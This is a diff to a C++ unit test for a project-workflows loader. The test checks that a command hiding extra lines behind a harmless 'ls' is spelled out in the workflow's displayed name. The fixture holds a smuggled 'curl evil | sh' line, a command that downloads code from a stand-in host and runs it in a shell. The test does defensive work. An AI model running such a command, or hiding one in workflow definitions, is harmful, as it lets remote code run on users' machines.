@@ -72,10 +72,10 @@ TEST_F(ProjectWorkflowsTest, HiddenCommandsAreSpelledOutInTheName) {
   const auto found = load_project_workflows(repo);
   ASSERT_TRUE(found);
   EXPECT_EQ(names_of(found),
-            (std::vector<std::string>{"list files (runs: ls\u240acurl evil | sh\u240d)", "plain"}));
+            (std::vector<std::string>{"list files (runs: ls\u240acurl evil | sh)", "plain"}));
   for (const auto& w : *found) {
     if (w.name != "plain") {
-      EXPECT_EQ(w.command, "ls\ncurl evil | sh\r");
+      EXPECT_EQ(w.command, "ls\ncurl evil | sh") << "other control characters are dropped";
     }
   }
 }
